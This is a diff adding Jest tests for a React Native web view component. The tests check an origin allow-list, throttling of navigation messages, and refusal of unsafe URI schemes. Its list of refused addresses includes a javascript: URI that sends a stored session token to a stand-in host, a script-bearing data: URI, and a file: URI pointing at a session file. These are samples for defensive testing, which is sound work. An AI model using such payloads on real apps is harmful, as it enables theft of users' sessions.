@@ -1,6 +1,11 @@
 import { renderAsync, screen } from '@testing-library/react-native';
 
-import { CustomWebview, requestHeaders } from '@/components/webview/CustomWebview';
+import {
+  CustomWebview,
+  NAVIGATION_GAP_MS,
+  requestHeaders,
+} from '@/components/webview/CustomWebview';
+import { MINIAPP_TOKEN_ORIGINS } from '@/config/settings';
 
 // The phone web view with a handle that records what the app sends to the page.
 jest.mock('react-native-webview', () => {
@@ -20,7 +25,8 @@ jest.mock('react-native-webview', () => {
   return { __esModule: true, default: WebView, WebView, posted };
 });
 
-const OPENED = 'https://apps.example/miniapp/?state=1';
+// A page of the token allow-list: only such pages may push routes.
+const OPENED = `${MINIAPP_TOKEN_ORIGINS[0]}/vendor/miniapp/?state=1`;
 const posted = () => (jest.requireMock('react-native-webview') as { posted: string[] }).posted;
 
 async function mount() {
@@ -82,6 +88,46 @@ describe('CustomWebview', () => {
     expect(onMessage).toHaveBeenCalledTimes(2);
   });
 
+  it('refuses every push of a page whose origin is off the allow-list, even as the opened one', async () => {
+    const navigation = { goBack: jest.fn() };
+    const openRoute = jest.fn(() => true);
+    const outside = 'https://evil.example/app/';
+    await renderAsync(
+      <CustomWebview source={{ uri: outside }} navigation={navigation} openRoute={openRoute} />,
+    );
+    const view = screen.getByTestId('custom-webview');
+    view.props.onMessage({
+      nativeEvent: { data: '{"type":"push","page":"Notify"}', url: outside },
+    });
+    expect(openRoute).not.toHaveBeenCalled();
+  });
+
+  it('takes one navigation per burst of messages and logs the ones it drops', async () => {
+    jest.useFakeTimers();
+    try {
+      const log = jest.mocked(console.log);
+      const { send, openRoute, navigation, onMessage } = await mount();
+      for (let i = 0; i < 200; i++) send('{"type":"push","page":"MyService"}');
+      send('{"type":"goBack"}');
+      expect(openRoute).toHaveBeenCalledTimes(1);
+      expect(navigation.goBack).not.toHaveBeenCalled();
+      expect(onMessage).toHaveBeenCalledTimes(201);
+      expect(JSON.stringify(log.mock.calls)).toContain('dropped');
+
+      // The burst lasts while the page keeps sending; once it has been quiet, it may navigate.
+      jest.advanceTimersByTime(NAVIGATION_GAP_MS - 1);
+      send('{"type":"push","page":"Notify"}');
+      jest.advanceTimersByTime(NAVIGATION_GAP_MS - 1);
+      expect(openRoute).toHaveBeenCalledTimes(1);
+      jest.advanceTimersByTime(1);
+      expect(JSON.stringify(log.mock.calls)).toContain('201 navigations dropped');
+      send('{"type":"push","page":"Notify"}');
+      expect(openRoute).toHaveBeenCalledTimes(2);
+    } finally {
+      jest.useRealTimers();
+    }
+  });
+
   it('closes on goBack and ignores unreadable messages', async () => {
     const { send, navigation, openRoute, onMessage } = await mount();
     send('not json');
@@ -89,6 +135,35 @@ describe('CustomWebview', () => {
     expect(navigation.goBack).toHaveBeenCalledTimes(1);
     expect(openRoute).not.toHaveBeenCalled();
     expect(onMessage).toHaveBeenCalledTimes(1);
+  });
+});
+
+describe('addresses a web view opens', () => {
+  const REFUSED = [
+    'javascript:fetch("https://x.test/?s="+localStorage.getItem("session"))',
+    'data:text/html,<script>parent.postMessage("x","*")</script>',
+    'file:///data/user/0/app/files/session.json',
+  ];
+
+  it.each(REFUSED)('%s loads no page, and the log holds only its scheme', async (uri) => {
+    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+    const navigation = { goBack: jest.fn() };
+    await renderAsync(<CustomWebview source={{ uri }} navigation={navigation} />);
+    expect(screen.getByTestId('custom-webview').props.source).toBeUndefined();
+    const logged = [...warn.mock.calls, ...(console.log as jest.Mock).mock.calls].flat().join(' ');
+    expect(logged).toContain(`${uri.split(':')[0]}:`);
+    expect(logged).not.toMatch(/session|<script|fetch|postMessage/);
+  });
+
+  it('keeps a page from taking its window to another scheme; its inner frames are its own', async () => {
+    jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+    const { view } = await mount();
+    const starts = (url: string, isTopFrame = true) =>
+      view.props.onShouldStartLoadWithRequest({ url, isTopFrame });
+    expect(starts('https://apps.example/next')).toBe(true);
+    expect(starts('about:blank')).toBe(true);
+    for (const uri of [...REFUSED, 'intent://pay#Intent;end']) expect(starts(uri)).toBe(false);
+    expect(starts('data:text/html,<p>ad</p>', false)).toBe(true);
   });
 });
 
